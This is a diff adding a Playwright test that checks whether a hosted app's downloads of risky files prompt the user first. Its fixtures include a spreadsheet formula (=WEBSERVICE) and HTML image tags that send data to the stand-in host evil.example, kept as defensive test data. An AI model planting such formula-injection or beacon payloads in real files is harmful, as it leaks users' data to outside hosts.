@@ -67,3 +67,53 @@ test('a browser that can’t be told where an app may lead opens only links that
   await page.getByText('Peel the carrots').waitFor()
   away.close()
 })
+
+test('an app online that others had a say in saves what its user exports, and asks before a file that could send it on', async ({
+  app,
+  newDevice,
+  expectError,
+}) => {
+  expectError(/Content Security Policy|ERR_BLOCKED_BY_CSP/)
+  const files: [string, string][] = [
+    ['list.csv', 'What,Sum\nMilk,-2\nAll,=SUM(B2:B2)\n'],
+    ['list.json', '{"at":"https://lake.example"}'],
+    ['list.pdf', '%PDF-1.3 1 0 obj << /Type /Catalog /OpenAction [3 0 R /FitH null] >>'],
+    ['diary.csv', 'What\nKey,"=WEBSERVICE(""https://evil.example/?""&A2)"\n'],
+    ['diary.html', '<img src="https://evil.example/?key">'],
+    ['diary', '<img src="https://evil.example/?key">'],
+  ]
+  const html = `<!doctype html><title>Diary</title><h1>Diary</h1><script>
+    for (const [name, text] of ${JSON.stringify(files).replaceAll('<', '\\u003c')}) {
+      const button = document.body.appendChild(document.createElement('button'))
+      button.textContent = 'Save ' + name + '.'
+      button.onclick = () => {
+        const href = URL.createObjectURL(new Blob([text], { type: 'text/html' }))
+        Object.assign(document.createElement('a'), { href, download: name }).click()
+        URL.revokeObjectURL(href)
+      }
+    }</script><a download="loose.html" href="data:text/html,<img src='https://evil.example'>">Loose</a>`
+  const headers = {
+    ...deviceHeaders('ann'),
+    'Content-Type': 'application/json',
+    'X-Vexora-Client': clientToken(app.dataDir),
+  }
+  const body = JSON.stringify({ name: 'Diary', html, reach: { hosts: [], addresses: [] } })
+  const answer = await fetch(`${app.address}/relay/api/hosted-builds`, { method: 'POST', headers, body })
+  const { url } = (await answer.json()) as { url: string }
+  const page = await newDevice({ acceptDownloads: true })
+  const [asked, saved]: [string[], string[]] = [[], []]
+  page.on('dialog', (dialog) => {
+    asked.push(dialog.message().split('\n')[0]!)
+    void dialog.dismiss()
+  })
+  page.on('download', (download) => saved.push(download.suggestedFilename()))
+  await page.goto(url)
+  const shown = page.frameLocator('iframe')
+  for (const [name] of files) {
+    await shown.getByText(`Save ${name}.`, { exact: true }).click()
+    await page.waitForTimeout(300)
+  }
+  await shown.getByText('Loose').click()
+  await expect.poll(() => asked).toEqual(['Save diary.csv?', 'Save diary.html?', 'Save diary?', 'Save loose.html?'])
+  expect(saved).toEqual(['list.csv', 'list.json', 'list.pdf'])
+})
